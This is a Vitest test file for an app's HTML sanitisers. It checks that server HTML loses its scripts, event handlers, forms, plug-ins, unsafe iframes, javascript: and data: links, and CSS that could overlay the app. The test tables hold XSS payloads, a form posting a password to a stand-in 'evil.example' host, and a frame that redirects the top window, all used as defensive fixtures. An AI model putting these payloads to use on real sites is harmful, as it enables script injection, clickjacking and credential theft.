/*
 * Renders server HTML through the HTML builders and checks what reaches the DOM: which elements,
 * attributes, frames and inline styles survive, and what a tap on a link does. Before each test a
 * new dialog recorder and an in-memory launcher are put in place, and `show` renders under that
 * recorder, so a test can read back the error messages and opened addresses. The helper functions
 * in the middle turn a rendered container into a list of faults or a short verdict, which lets one
 * table of hostile inputs run against several builders. The last groups cover the house styles and
 * the two different error paths of link taps.
 */
import { afterEach, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
import { fireEvent, screen, waitFor } from '@testing-library/react';
import type { ReactNode } from 'react';
import { BuildContextDialogContext, type BuildContextDialog } from '@/common/extensions/build_context_dialog';
import { AppEnvironment } from '@/platform/app_environment';
import { HtmlUtils } from '@/common/utils/html_utils';
import { fakeDialogs } from '@/testing/fake_dialogs';
import { renderKit } from '@/testing/page_test_kit';
import { LaunchMode, urlLauncher } from '@/platform/url_launcher/index';
import { MemoryUrlLauncher } from '@/platform/url_launcher/memory';
import { AppColors } from '@/common/theme/css_color';
import { FareRemark } from '@/common/widgets/fare_remark';
import { RouteHtmlText } from '@/common/widgets/routes/route_html_text';

/**
 * The array that `showError` pushes to is the same one exposed as `errors`, so messages that
 * arrive after the render, or after an awaited launch, are visible through the returned object.
 */
function recordingDialogs(): BuildContextDialog & { readonly errors: string[] } {
  const errors: string[] = [];
  return Object.assign(fakeDialogs({ showError: (message) => errors.push(message) }), { errors });
}

/**
 * Both are replaced before every test. `show` reads `dialogs` when it is called, so it has to run
 * inside a test and not while the suites are being declared.
 */
let dialogs: ReturnType<typeof recordingDialogs>;
let launcher: MemoryUrlLauncher;

function show(view: ReactNode) {
  return renderKit(<BuildContextDialogContext.Provider value={dialogs}>{view}</BuildContextDialogContext.Provider>);
}

/**
 * With no styles of its own the config leaves the built-in `body` and `p` styles in force.
 * `compact` takes just `styles` from it and sets shrink-wrapping and extensions itself.
 */
const noMarginConfig = { shrinkWrap: true, styles: {}, extensions: [] };

// The bundle id is read from the environment while `noMarginHtml` content renders, to build the
// frame extension, so the setup has to finish before the first render.
beforeAll(async () => {
  await AppEnvironment.setup(async () => ({ FLAVOR: 'DEV', BUNDLE_ID: 'com.kestrelpoint.app.dev' }));
});

// The launcher has to be registered before a link is tapped, otherwise the tap would not reach the
// instance whose `opened` list the test reads.
beforeEach(() => {
  dialogs = recordingDialogs();
  launcher = new MemoryUrlLauncher();
  urlLauncher.set(launcher);
  vi.spyOn(console, 'warn').mockImplementation(() => undefined);
});

// The launcher is global state and the `console.warn` spy replaces a global method, so both are
// undone here to keep them from leaking into the next test.
afterEach(() => {
  urlLauncher.reset();
  vi.restoreAllMocks();
});

describe('HtmlUtils.sanitizeApiTableStyles', () => {
  // Each row gives a name, the input and the exact output. For example, ":red;
  // background-color:blue;;" splits at the semicolons into four pieces: the first has its colon at
  // position 0 and so no name, the last two are empty, and "background-color:blue" alone remains.
  // Names are compared in lower case but the piece is returned as written, which is why
  // "BACKGROUND-COLOR: Red" keeps its capitals.
  it.each([
    [
      'a table loses its fixed width',
      '<table style="width: 600px" border="1"><tbody><tr><td>a</td></tr></tbody></table>',
      '<table border="1"><tbody><tr><td>a</td></tr></tbody></table>',
    ],
    [
      'a cell keeps only its background colour',
      '<table><tbody><tr><td style="width: 120px; background-color: #eeeeee; font-size: 9pt">a</td></tr></tbody></table>',
      '<table><tbody><tr><td style="background-color: #eeeeee">a</td></tr></tbody></table>',
    ],
    [
      'a declaration in capitals is kept as written',
      '<table><tbody><tr><td style="BACKGROUND-COLOR: Red;width:1px">a</td></tr></tbody></table>',
      '<table><tbody><tr><td style="BACKGROUND-COLOR: Red">a</td></tr></tbody></table>',
    ],
    [
      'a cell with only a text colour loses its style',
      '<table><tbody><tr><td style="color: red">a</td></tr></tbody></table>',
      '<table><tbody><tr><td>a</td></tr></tbody></table>',
    ],
    [
      'a cell style of spaces is left alone',
      '<table><tbody><tr><td style="   ">a</td></tr></tbody></table>',
      '<table><tbody><tr><td style="   ">a</td></tr></tbody></table>',
    ],
    [
      'declarations without a name are dropped',
      '<table><tbody><tr><td style=":red; background-color:blue;;">a</td></tr></tbody></table>',
      '<table><tbody><tr><td style="background-color:blue">a</td></tr></tbody></table>',
    ],
    [
      'header cells and rows keep their styles',
      '<table><tbody><tr style="height: 9px"><th style="width: 9px">h</th></tr></tbody></table>',
      '<table><tbody><tr style="height: 9px"><th style="width: 9px">h</th></tr></tbody></table>',
    ],
    ['the head is dropped', '<html><head><title>t</title></head><body><p>b</p></body></html>', '<p>b</p>'],
  ])('%s', (_case, html, cleaned) => {
    // The whole string is compared, so the test also fixes what must not change: other attributes
    // such as `border`, the styles of `tr` and `th`, and a blank cell style, which is skipped
    // before any filtering.
    expect(HtmlUtils.sanitizeApiTableStyles(html)).toBe(cleaned);
  });
});

describe('hostile server HTML', () => {
  // The third column is a selector for what must be gone. Each input also carries the text
  // "Hello", so a cleaner that simply threw everything away would fail.
  it.each([
    ['a script', '<p>Hello<script>window.kpHostile = 1</script></p>', 'script'],
    [
      'an event handler',
      '<p onclick="window.kpHostile = 1">Hello</p><img src="https://cdn.example.com/a.png" onerror="window.kpHostile = 1">',
      '[onclick], [onerror]',
    ],
    ['a style sheet', '<style>body { display: none }</style><p>Hello</p>', 'style'],
    ['a form', '<form action="https://evil.example/steal"><input name="password"></form><p>Hello</p>', 'form'],
    [
      'form controls outside a form',
      '<input type="submit" value="Pay"><button type="button">Confirm</button><select><option>A</option></select><textarea>typed</textarea><p>Hello</p>',
      'input, button, select, option, textarea',
    ],
    [
      'plug-ins',
      '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf"><p>Hello</p>',
      'object, embed',
    ],
    ['a base', '<base href="https://evil.example/"><p>Hello</p>', 'base'],
    ['a plain http frame', '<iframe src="http://evil.example/"></iframe><p>Hello</p>', 'iframe'],
    ['a javascript: frame', '<iframe src="javascript:parent.kpHostile=1"></iframe><p>Hello</p>', 'iframe'],
  ])('removes %s and keeps the text', (_case, html, forbidden) => {
    // The HTML passes two stages here. `sanitizeApiTableStyles` parses it and returns the body's
    // inner HTML, so a leading `style` or `base`, which the parser puts in the head, is already
    // gone before the view draws the rest.
    const { container } = show(HtmlUtils.noMarginHtml(html, HtmlUtils.defaultBaseStyle));
    expect(container.querySelector(forbidden)).toBeNull();
    expect(screen.getByText('Hello')).toBeTruthy();
  });

  // The link element and its text must stay while the address goes. The `%j` in the title prints
  // the address as a quoted JSON string, which makes the leading space of the second one visible.
  it.each(['javascript:alert(1)', ' JaVaScRiPt:alert(1)', 'data:text/html,<script>alert(1)</script>', 'intent://scan#Intent;end'])(
    'gives a link to %j no address',
    (href) => {
      const { container } = show(HtmlUtils.noMarginHtml(`<a href="${href}">tap</a>`, HtmlUtils.defaultBaseStyle));
      const link = container.querySelector('a');
      expect(link?.textContent).toBe('tap');
      // The attribute has to be absent, not merely empty: an empty `href` is still a link, and it
      // resolves to the current page.
      expect(link?.hasAttribute('href')).toBe(false);
    },
  );

  // The mixed case of the values matters, since CSS keywords are case-insensitive and "ABSOLUTE"
  // positions an element just as "absolute" does.
  it.each(['fixed', 'ABSOLUTE', 'sticky', 'relative'])('keeps a %s element in the text, where it cannot cover the app', (position) => {
    const { container } = show(
      HtmlUtils.noMarginHtml(
        `<div style="position: ${position}; top: 0; z-index: 9999; color: red">Hello</div>`,
        HtmlUtils.defaultBaseStyle,
      ),
    );
    const element = screen.getByText('Hello');
    // An empty string means that the declaration is gone. The colour check after it shows that the
    // style is filtered one declaration at a time and not dropped as a whole.
    expect(element.style.position).toBe('');
    expect(element.style.color).toBe('red');
    expect(container.querySelector('.kp-html [style*="fixed"], .kp-html [style*="absolute"], .kp-html [style*="sticky"]')).toBeNull();
  });

  it('keeps an https frame, sandboxed without its own origin or top navigation', () => {
    const { container } = show(
      HtmlUtils.noMarginHtml(
        '<iframe src="https://www.youtube.com/embed/abc" width="560" height="315"></iframe>',
        HtmlUtils.defaultBaseStyle,
      ),
    );
    const frame = container.querySelector('iframe');
    expect(frame?.getAttribute('src')).toBe('https://www.youtube.com/embed/abc');
    // A frame without the attribute would be unrestricted. The fallback to an empty string makes
    // that case fail the check for `allow-scripts`, while the negative match alone would let it
    // pass.
    const sandbox = frame?.getAttribute('sandbox') ?? '';
    expect(sandbox.split(' ')).toContain('allow-scripts');
    // Matching the whole string instead of single tokens also catches longer variants such as
    // `allow-top-navigation-by-user-activation`.
    expect(sandbox).not.toMatch(/allow-same-origin|allow-top-navigation/);
  });

  // When a frame has both inline content and an address, the inline content wins. It is drawn as
  // ordinary elements in a box of the app, so no `iframe` remains and its links go through the
  // same tap handler as the rest of the text.
  it('draws checked inline frame content in place, sends no request for its address, and opens its links through the app', async () => {
    // The attribute values are unquoted because this string is placed inside a double-quoted
    // `srcdoc`; a double quote here would end that attribute early.
    const srcdoc =
      '<img src=x onerror=parent.kpHostile=1><a href=https://example.com/out target=_blank>out</a><a href=javascript:parent.kpHostile=1>bad</a>';
    const { container } = show(
      HtmlUtils.noMarginHtml(`<iframe srcdoc="${srcdoc}" src="https://cdn.example.com/ignored"></iframe>`, HtmlUtils.defaultBaseStyle),
    );
    expect(container.querySelector('iframe')).toBeNull();
    const box = container.querySelector('[data-testid="html-inline-frame"]');
    expect(box?.querySelector('[onerror]')).toBeNull();
    // The whole markup is searched, so the unused address may not survive in any attribute of any
    // element.
    expect(container.innerHTML).not.toContain('cdn.example.com/ignored');
    fireEvent.click(screen.getByText('out'));
    // There is no wait here: the launcher must have recorded the address by the time the click
    // returns.
    expect(launcher.opened).toEqual([{ url: 'https://example.com/out', mode: LaunchMode.platformDefault }]);
    fireEvent.click(screen.getByText('bad'));
    // The refused address leaves the link with nothing to open, and the launch helper reports that
    // through its error callback. The message may come after the click has returned, hence the
    // wait. The count checked next proves that the second tap opened nothing.
    await vi.waitFor(() => expect(dialogs.errors).toEqual(['Unable to launch the page']));
    expect(launcher.opened).toHaveLength(1);
  });

  // Both rows use the same refused inline content and differ in the fallback: with an https `src`
  // the frame shows that page, and without one no address may be shown.
  it.each([
    ['falls back to its https address', 'src="https://cdn.example.com/page"', 'https://cdn.example.com/page'],
    ['goes when it has no address', '', undefined],
  ])('drops inline content that could break out of its attribute: the frame %s', (_case, src, shown) => {
    const { container } = show(
      HtmlUtils.noMarginHtml(
        `<iframe srcdoc="<script>parent.kpHostile = 1</script>" ${src}></iframe><p>Hello</p>`,
        HtmlUtils.defaultBaseStyle,
      ),
    );
    const frame = container.querySelector('iframe');
    // If no frame is drawn, the optional call gives undefined and the fallback turns it into
    // false. The next check likewise turns the null of an absent attribute into undefined, to
    // match the table.
    expect(frame?.hasAttribute('srcdoc') ?? false).toBe(false);
    expect(frame?.getAttribute('src') ?? undefined).toBe(shown);
  });

  it('keeps the allowed markup: text, emphasis, lists, tables, images and links', async () => {
    const html =
      '<h3>Title</h3><p><b>bold</b> and <i>italic</i></p><ul><li>one</li></ul><table><tr><td>cell</td></tr></table><img src="https://cdn.example.com/a.png"><a href="https://example.com/x">link</a>';
    const { container } = show(HtmlUtils.noMarginHtml(html, HtmlUtils.defaultBaseStyle));
    expect(container.querySelector('h3')?.textContent).toBe('Title');
    expect(container.querySelector('b')?.textContent).toBe('bold');
    expect(container.querySelector('li')?.textContent).toBe('one');
    expect(container.querySelector('td')?.textContent).toBe('cell');
    // Offline in a test: the image element is left the link.
    await waitFor(() =>
      expect(container.querySelector('[data-testid="html-image"] img')?.getAttribute('src')).toBe('https://cdn.example.com/a.png'),
    );
    expect(container.querySelector('a')?.getAttribute('href')).toBe('https://example.com/x');
  });
});

/** The frames of a text and, inside their inline content, the frames those draw, each level parsed as the browser would. */
function framesIn(root: ParentNode): Element[] {
  // Reading the attribute gives its decoded value, so parsing it yields the document a browser
  // would build for the frame. The recursion then finds frames that a query on the outer tree
  // cannot see, because there they are just text in an attribute. Parsing this way runs no
  // scripts.
  return Array.from(root.querySelectorAll('iframe')).flatMap((frame) => {
    const srcdoc = frame.getAttribute('srcdoc');
    return srcdoc === null ? [frame] : [frame, ...framesIn(new DOMParser().parseFromString(srcdoc, 'text/html'))];
  });
}

/** What could run, load a page, restyle the app or pass for one of its controls, in the text or in any frame's inline content. */
function activeMarkupIn(root: ParentNode): string[] {
  // One list is shared by all levels of the recursion, so a finding deep inside nested inline
  // content ends up beside those of the outer text. For example, a frame whose `srcdoc` holds an
  // image with an error handler gives "img[onerror]".
  const found: string[] = [];
  const visit = (parent: ParentNode) => {
    for (const element of Array.from(parent.querySelectorAll('*'))) {
      if (
        ['script', 'meta', 'style', 'object', 'embed', 'frame', 'form', 'input', 'button', 'select', 'textarea'].includes(element.localName)
      ) {
        // Names are collected instead of a yes or no, so that a failed comparison with the empty
        // list prints what got through.
        found.push(element.localName);
      }
      // The app's own base only sends links out of a frame; one with an address would re-point them.
      if (element.localName === 'base' && element.hasAttribute('href')) found.push('base[href]');
      for (const attribute of Array.from(element.attributes)) {
        if (attribute.name.startsWith('on')) found.push(`${element.localName}[${attribute.name}]`);
        // Leading white space and any letter case are accepted before the scheme, because browsers
        // ignore both when they resolve an address.
        if (['src', 'href'].includes(attribute.name) && /^\s*(javascript|data):/i.test(attribute.value)) {
          found.push(`${element.localName}[${attribute.name}=${attribute.value}]`);
        }
      }
      const srcdoc = element.getAttribute('srcdoc');
      if (srcdoc !== null) visit(new DOMParser().parseFromString(srcdoc, 'text/html'));
    }
  };
  visit(root);
  return found;
}

/**
 * What a frame is allowed beyond the app's rule: the app's origin, top navigation, a window of its own (which would
 * open around the app's link check), or content that is neither https nor inline.
 */
function frameFaults(frame: Element): string[] {
  // A frame without a sandbox falls back to "no sandbox", which splits into "no" and "sandbox";
  // the filter below reports "no". An empty `sandbox` attribute gives no fault, as it is the
  // strictest setting.
  const tokens = (frame.getAttribute('sandbox') ?? 'no sandbox').toLowerCase().split(/\s+/);
  // The prefix tests include the longer forms, such as `allow-popups-to-escape-sandbox`.
  // Everything was put in lower case first because sandbox tokens are case-insensitive.
  const faults = tokens.filter(
    (token) =>
      token === 'no' || token === 'allow-same-origin' || token.startsWith('allow-top-navigation') || token.startsWith('allow-popups'),
  );
  const src = frame.getAttribute('src');
  // A frame with inline content may have no `src` at all, and any other frame must have an https
  // one. A plain frame without an address therefore gives "content none".
  if (frame.hasAttribute('srcdoc') ? src !== null : !/^https:\/\//.test(src ?? '')) faults.push(`content ${src ?? 'none'}`);
  return faults;
}

const inlineFrameBox = '[data-testid="html-inline-frame"]';

/**
 * What the text draws as its own frame: none, the inline content in place (which holds the text "inner"), or an
 * https page.
 */
function drawnFrame(container: HTMLElement): string {
  const frames = Array.from(container.querySelectorAll('iframe'));
  // Boxes inside another box are left out, so a frame nested in inline content does not count as a
  // second frame of the text.
  const boxes = Array.from(container.querySelectorAll(inlineFrameBox)).filter((box) => box.parentElement?.closest(inlineFrameBox) == null);
  if (frames.length === 0 && boxes.length === 0) return 'no frame';
  // The list of boxes cannot be empty here, since the case of neither frames nor boxes has
  // returned already; otherwise `every` would hold for nothing at all. The same goes for the
  // frames in the next line.
  if (frames.length === 0 && boxes.every((box) => box.querySelector('p')?.textContent === 'inner')) return 'inline content';
  if (boxes.length === 0 && frames.every((frame) => frame.getAttribute('src')?.startsWith('https://'))) return 'the https page';
  // A mixture, or content that fits neither form, returns its own markup. That equals none of the
  // expected verdicts, so the test fails and its message shows what was drawn.
  return [...frames, ...boxes].map((frame) => frame.outerHTML).join();
}

/** The inline style declarations of the text that could carry an element out of its box or over the app. */
function outsidePaintIn(container: HTMLElement): string[] {
  const found: string[] = [];
  for (const element of Array.from(container.querySelectorAll<HTMLElement>('.kp-html [style]'))) {
    for (const property of Array.from(element.style)) {
      const value = element.style.getPropertyValue(property);
      // The pattern is anchored at the start, so `background-position` or `border-left-width` do
      // not match, while `offset` covers `offset-path` and `offset-distance` as well.
      if (/^(-webkit-)?(position|top|right|bottom|left|inset|z-index|transform|translate|rotate|scale|offset)/.test(property)) {
        found.push(`${property}: ${value}`);
      }
      // Margins are allowed as long as they push outwards. "-1500px" contains a minus sign and is
      // reported; "4px" and "auto" are not.
      if (property.startsWith('margin') && value.includes('-')) found.push(`${property}: ${value}`);
    }
  }
  return found;
}

describe('frames of server HTML, through every builder', () => {
  // `keeps` is one of the verdicts of `drawnFrame` and applies to builders that draw frames; the
  // others must give "no frame" for the same input. Rows that expect inline content need a first
  // paragraph reading "inner", because the verdict looks for it.
  const hostileFrames = [
    {
      frame: 'with its own sandbox that allows the app’s origin and top navigation',
      html: `<iframe sandbox="allow-scripts allow-same-origin allow-top-navigation" srcdoc="<img src=x onerror=&quot;top.location='https://evil.example/'&quot;><p>inner</p>"></iframe>`,
      keeps: 'inline content',
    },
    {
      frame: 'with a script in an error handler of its inline content',
      html: `<iframe srcdoc="<img src=x onerror=parent.kpHostile=1><p>inner</p>"></iframe>`,
      keeps: 'inline content',
    },
    {
      frame: 'of an https page with its own sandbox',
      html: `<iframe src="https://cdn.example.com/page" sandbox="allow-scripts allow-same-origin allow-top-navigation-by-user-activation"></iframe>`,
      keeps: 'the https page',
    },
    { frame: 'of a javascript: address', html: `<iframe src="javascript:parent.kpHostile=1"></iframe>`, keeps: 'no frame' },
    {
      frame: 'of a data: address',
      html: `<iframe src="data:text/html;base64,PHNjcmlwdD5wYXJlbnQua3BIb3N0aWxlPTE8L3NjcmlwdD4="></iframe>`,
      keeps: 'no frame',
    },
    {
      frame: 'nested in inline content, with a sandbox and handler of its own',
      html: `<iframe srcdoc="<p>inner</p><iframe sandbox='allow-scripts allow-same-origin' srcdoc='<img src=x onerror=top.kpHostile=1>'>"></iframe>`,
      keeps: 'inline content',
    },
    {
      frame: 'nested in inline content that closes it, which could break out of its attribute',
      html: `<iframe srcdoc="<iframe srcdoc='<img src=x onerror=top.kpHostile=1>'></iframe><p>inner</p>"></iframe>`,
      keeps: 'no frame',
    },
    {
      frame: 'written in capitals, with a javascript: address beside its inline content',
      html: `<IFRAME SANDBOX="ALLOW-SCRIPTS ALLOW-SAME-ORIGIN ALLOW-TOP-NAVIGATION" SRC="javascript:parent.kpHostile=1" SRCDOC="<IMG SRC=x ONERROR=parent.kpHostile=1><p>inner</p>"></IFRAME>`,
      keeps: 'inline content',
    },
    {
      frame: 'inside a table cell',
      html: `<table><tr><td><iframe sandbox="allow-same-origin allow-scripts" srcdoc="<img src=x onerror=parent.kpHostile=1><p>inner</p>"></iframe></td></tr></table>`,
      keeps: 'inline content',
    },
    {
      frame: 'whose inline content refreshes itself to a javascript: address',
      html: `<iframe srcdoc="<meta http-equiv=refresh content='0;url=javascript:parent.kpHostile=1'><p>inner</p>"></iframe>`,
      keeps: 'inline content',
    },
  ];

  // Each style is inserted into a double-quoted attribute and followed by a colour, so quotes are
  // written as `&quot;` and the last declaration has no semicolon.
  const hostileStyles = [
    { element: 'moved up over the page', style: 'position: relative; top: -1500px; z-index: 99999' },
    { element: 'fixed over the whole screen', style: 'position: fixed; inset: 0; z-index: 2147483647' },
    { element: 'sticky at the top', style: 'position: sticky; top: 0' },
    { element: 'absolute at a corner', style: 'position: absolute; left: 0; bottom: 0' },
    { element: 'transformed away', style: 'transform: translate(0, -900px) scale(3); translate: 0 -10px; rotate: 3deg; scale: 2' },
    { element: 'with a prefixed transform', style: '-webkit-transform: translateY(-900px)' },
    { element: 'moved along a motion path', style: 'offset-path: path(&quot;M0 0 L0 -900&quot;); offset-distance: 100%' },
    { element: 'pulled out by negative margins', style: 'margin: -1500px 0 0 -20px; margin-bottom: -9px' },
  ];

  // Every builder runs the complete set: 10 frames, 8 styles and two single tests, which makes 20
  // for each of the 6 builders. `frames` tells whether a builder draws frames; `noMargin` and
  // `compact` add no frame extension here, so theirs is false.
  describe.each([
    { builder: 'HtmlUtils.noMarginHtml', frames: true, draw: (html: string) => HtmlUtils.noMarginHtml(html, HtmlUtils.defaultBaseStyle) },
    { builder: 'HtmlUtils.noMargin', frames: false, draw: (html: string) => HtmlUtils.noMargin(noMarginConfig, html) },
    { builder: 'HtmlUtils.compact', frames: false, draw: (html: string) => HtmlUtils.compact(noMarginConfig, html) },
    {
      builder: 'RouteHtmlText of a route name',
      frames: false,
      draw: (html: string) => <RouteHtmlText html={html} fontSize="16px" color={AppColors.text} lines={2} />,
    },
    {
      builder: 'RouteHtmlText of a remark',
      frames: false,
      draw: (html: string) => <RouteHtmlText html={html} fontSize="12px" color={AppColors.text} lines={3} renderer="compact" />,
    },
    { builder: 'FareRemark', frames: true, draw: (html: string) => <FareRemark remark={html} /> },
  ])('$builder', ({ frames, draw }) => {
    it.each(hostileFrames)('draws a frame $frame by the app’s rule', ({ html, keeps }) => {
      // The paragraph after the frame shows that the text goes on behind it, whether the frame was
      // drawn, replaced by a box or removed.
      const { container } = show(draw(`${html}<p>Hello</p>`));
      expect(screen.getByText('Hello')).toBeTruthy();
      expect(drawnFrame(container)).toBe(frames ? keeps : 'no frame');
      // Runs for all builders, whatever the verdict was, and reaches frames hidden inside inline
      // content too.
      expect(framesIn(container).flatMap(frameFaults)).toEqual([]);
      expect(activeMarkupIn(container)).toEqual([]);
    });

    it.each(hostileStyles)('keeps an element $element inside the text, with its harmless styles', ({ style }) => {
      const { container } = show(draw(`<div style="${style}; color: rgb(255, 0, 0)">Hello</div>`));
      expect(outsidePaintIn(container)).toEqual([]);
      // Proves that the harmless declaration beside the removed ones is kept, so the element did
      // not pass by losing its whole style.
      expect(screen.getByText('Hello').style.color).toBe('rgb(255, 0, 0)');
    });

    it('keeps an element’s outward margins', () => {
      show(draw('<div style="margin: 4px 0 12px auto">Hello</div>'));
      const { marginTop, marginRight, marginBottom, marginLeft } = screen.getByText('Hello').style;
      // The four-value shorthand is read back as single sides in the order top, right, bottom,
      // left, and the bare 0 comes back as "0px".
      expect([marginTop, marginRight, marginBottom, marginLeft]).toEqual(['4px', '0px', '12px', 'auto']);
    });

    it('draws no form control of the server, nor their labels and values', () => {
      const { container } = show(
        draw(
          '<form action="https://evil.example/"><p>Hello</p><input value="card number"><button>Pay now</button></form><select><option>Yes</option></select><textarea>typed</textarea>',
        ),
      );
      // The paragraph sits inside the form, so the form has to be taken away around its content,
      // whereas a button, select or text area has to go together with its text.
      expect(screen.getByText('Hello')).toBeTruthy();
      expect(activeMarkupIn(container)).toEqual([]);
      expect(container.textContent).not.toMatch(/card number|Pay now|Yes|typed/);
    });
  });

  /** Frames inside frames, `depth` levels deep, the last holding the text "deepest"; each frame is left open, as a closed one never passes. */
  function nestedFrames(depth: number): string {
    let html = '<p>deepest</p>';
    // Each turn wraps the previous result in one more frame. Ampersands are escaped before quotes;
    // the other way round, the ampersand of a fresh `&quot;` would be escaped again and decode to
    // the literal text instead of a quote. At depth 2 the inner attribute is delimited by
    // `&quot;`, and at depth 3 by `&amp;quot;`, so each level of parsing removes one layer.
    for (let level = 0; level < depth; level++) html = `<iframe srcdoc="${html.replaceAll('&', '&amp;').replaceAll('"', '&quot;')}">`;
    return html;
  }

  // The columns are the depth, the number of boxes drawn and whether the innermost text shows. Six
  // levels stop after three boxes, so the text at the bottom is not drawn; three levels just fit.
  it.each([
    [3, 3, true],
    [6, 3, false],
  ])('draws frames nested %i deep down to %i levels', (depth, drawn, deepest) => {
    const { container } = show(HtmlUtils.noMarginHtml(nestedFrames(depth), HtmlUtils.defaultBaseStyle));
    // Nested boxes count here, one for each level, unlike in `drawnFrame`, which looks at the
    // outermost ones.
    const boxes = Array.from(container.querySelectorAll(inlineFrameBox));
    expect(boxes).toHaveLength(drawn);
    expect(container.querySelector('iframe')).toBeNull();
    expect(boxes.some((box) => box.textContent?.includes('deepest'))).toBe(deepest);
  });
});

describe('house styles', () => {
  // Throws when there is no paragraph, so a failed render is reported as such and the callers get
  // a style that is never null.
  const paragraph = (container: HTMLElement) => {
    const p = container.querySelector('p');
    if (p === null) throw new Error('no paragraph rendered');
    return p.style;
  };

  it('gives paragraphs 4 left and right and 10 below in noMargin content, and none in compact content', () => {
    const margins = (style: CSSStyleDeclaration) => [style.marginTop, style.marginRight, style.marginBottom, style.marginLeft];
    expect(margins(paragraph(show(HtmlUtils.noMargin(noMarginConfig, '<p>a</p>')).container))).toEqual(['0px', '4px', '10px', '4px']);
    // The caller's styles are spread last, so the entry that `compact` passes for "p" replaces the
    // paragraph style with its 4 and 10 pixel margins; the zero margins come from the default base
    // style.
    const compact = paragraph(show(HtmlUtils.compact(noMarginConfig, '<p>a</p>')).container);
    expect(margins(compact)).toEqual(['0px', '0px', '0px', '0px']);
    // The size is a `calc` expression that multiplies 14px by the text scale variable, so the test
    // looks for the pixel value inside it.
    expect(compact.fontSize).toContain('14px');
  });

  it('replaces the built-in paragraph style with a caller’s style for "p"', () => {
    const style = paragraph(
      show(HtmlUtils.noMarginHtml('<p>a</p>', HtmlUtils.defaultBaseStyle, { style: { p: { color: 'rgb(255, 0, 0)' } } })).container,
    );
    expect(style.color).toBe('rgb(255, 0, 0)');
    // An entry for a tag is replaced as a whole and not merged, so giving a colour alone also
    // removes the built-in bottom margin of 10 pixels.
    expect(style.marginBottom).toBe('');
  });

  it('lets an element’s own inline style win over its tag style', () => {
    // The cell's padding is stripped by `sanitizeApiTableStyles` before drawing, so the background
    // colour is the one inline declaration left to compete with the style for "td".
    const { container } = show(
      HtmlUtils.noMarginHtml(
        '<table><tr><td style="background-color: rgb(1, 2, 3); padding: 2px">a</td></tr></table>',
        HtmlUtils.defaultBaseStyle,
      ),
    );
    const cell = container.querySelector('td');
    expect(cell?.style.backgroundColor).toBe('rgb(1, 2, 3)');
    // The border comes from the tag style, which shows that the inline style is laid over it and
    // does not replace it.
    expect(cell?.style.borderTopStyle).toBe('solid');
  });
});

describe('link taps', () => {
  it('opens a link of noMargin content with the launcher in its default mode', () => {
    show(HtmlUtils.noMargin(noMarginConfig, '<a href="https://example.com/notice">notice</a>'));
    fireEvent.click(screen.getByText('notice'));
    expect(launcher.opened).toEqual([{ url: 'https://example.com/notice', mode: LaunchMode.platformDefault }]);
  });

  it('shows the plain error for a link without an address in noMargin content', () => {
    show(HtmlUtils.noMargin(noMarginConfig, '<a>nowhere</a>'));
    fireEvent.click(screen.getByText('nowhere'));
    // No wait is needed: `noMargin` content checks for an absent address itself and shows the
    // message during the tap, without calling the launch helper.
    expect(dialogs.errors).toEqual(['Error']);
  });

  it('shows the failure of a launch in noMargin content', async () => {
    // Makes the launcher report failure for the tap that follows. The message is then built from
    // the general error label and the text of the failure, which names the address.
    launcher.openResult = false;
    show(HtmlUtils.noMargin(noMarginConfig, '<a href="tel:123">call</a>'));
    fireEvent.click(screen.getByText('call'));
    await vi.waitFor(() => expect(dialogs.errors).toEqual(['Error: Could not launch tel:123']));
  });

  // Unlike `noMargin`, this content passes an absent address to the launch helper as an empty
  // string, so an absent and a refused address end in the same error callback and the same
  // message.
  it.each([
    ['without an address', '<a>nowhere</a>'],
    ['with a refused address', '<a href="javascript:alert(1)">nowhere</a>'],
  ])('shows "Unable to launch the page" for a link %s in noMarginHtml content', async (_case, html) => {
    show(HtmlUtils.noMarginHtml(html, HtmlUtils.defaultBaseStyle));
    fireEvent.click(screen.getByText('nowhere'));
    await vi.waitFor(() => expect(dialogs.errors).toEqual(['Unable to launch the page']));
    // The failure has to come before the launcher is reached, so nothing may be recorded as
    // opened.
    expect(launcher.opened).toEqual([]);
  });
});
